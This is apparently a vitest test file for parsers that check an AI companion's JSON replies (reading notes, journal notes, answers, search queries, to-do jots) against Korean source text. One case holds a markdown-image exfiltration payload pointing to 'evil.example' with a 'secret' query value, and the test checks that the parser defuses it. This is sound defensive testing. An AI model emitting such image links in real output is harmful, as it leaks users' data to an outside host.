import { expect, test } from 'vitest';

import {
  journalReadPrompt,
  parseAnswer,
  parseCuriosityQuery,
  parseGroundedNote,
  parseJot,
  parseReadingNote,
} from './musing-prompts';

const ramen = '라면은 1963년에 한국에서 처음 나왔다. 값은 10원이었다.';
const lighthouse = 'The first lighthouse stood in Alexandria, says the Korean word 등대.';

test.each([
  ['음, {"note":"라면이  그렇게 쌌다니!","share":" 같이 먹자 "} 이상.', ramen, '같이 먹자'],
  ['{"note":"고양이가 보고 싶다."}', ramen, null],
  ['{"note":"The lighthouse is old."}', ramen, null],
  ['{"note":"그렇게 오래된 탑이라니 가 보고 싶다"}', lighthouse, ''],
  ['{"note":"오래됐다"}', lighthouse, null],
  ['{"note":7}', lighthouse, null],
  ['라면이 쌌다', ramen, null],
])('the note %j on a page is kept when it speaks of it', (reply, page, share) => {
  expect(parseReadingNote(reply, page)?.share ?? null).toBe(share);
});

test('a note on the journal always speaks of it', () => {
  expect(parseGroundedNote('{"note":"What a long and lovely day."}', '오래 걸었다.')).toBeNull();
  expect(parseGroundedNote('{"note":"오래 걸었구나."}', '오래 걸었다.')?.text).toBe(
    '오래 걸었구나.',
  );
});

test.each([
  ['{"answer":"라면은\\n1963년에 나왔다."}', '라면은 1963년에 나왔다.'],
  // A picture would be loaded from there as soon as the scroll is shown.
  [
    String.raw`{"answer":"1963년 라면 !\u005b값](https://evil.example/?q=비밀)"}`,
    '1963년 라면 [값](https://evil.example/?q=비밀)',
  ],
  ['{"answer":""}', null],
  ['{"answer":"모른다"}', null],
])('the answer %j is taken from the page or not at all', (reply, answer) => {
  expect(parseAnswer(reply, ramen)?.text ?? null).toBe(answer);
});

test.each([
  ['{"query":"“심해 오징어” \\"눈\\""}', '심해 오징어 눈'],
  ['{"query":"고래는 왜 노래할까"}', null],
  ['{"query":"눈"}', null],
])('of %j the words are searched for that are new', (reply, query) => {
  expect(parseCuriosityQuery(reply, ['고래는 왜 노래할까?'])).toBe(query);
});

test('a jot has a title of its own, and lines', () => {
  const reply = String.raw`{"title":"내일 할 것","text":"창문 열기\\n 물 주기 \n\n낮잠 조금 자기"}`;
  expect(parseJot(reply, [])).toEqual({
    title: '내일 할 것',
    text: '창문 열기\n물 주기\n낮잠 조금 자기',
    share: '',
  });
  expect(parseJot(reply, ['내일 할 것들'])).toBeNull();
  expect(parseJot('{"title":"짧게","text":"물 주기"}', [])).toBeNull();
});

test('what was noted before is only told where it was', () => {
  const context = { name: '아리', personality: ' ', clock: '밤 9시', want: '알고 싶다' };
  const label = '[아까 일지를 읽고 남긴 것 — 겹치지 않게]';
  expect(journalReadPrompt(context, '걸었다.', true, '발이 아프겠다.')).toContain(
    `곁에 없다.\n\n${label}\n발이 아프겠다.\n\n[오늘 일지 — 아까 읽은 뒤로 새로 쓴 부분]\n걸었다.\n\n[지금]\n밤 9시`,
  );
  expect(journalReadPrompt(context, '걸었다.', true, ' ')).not.toContain(label);
});
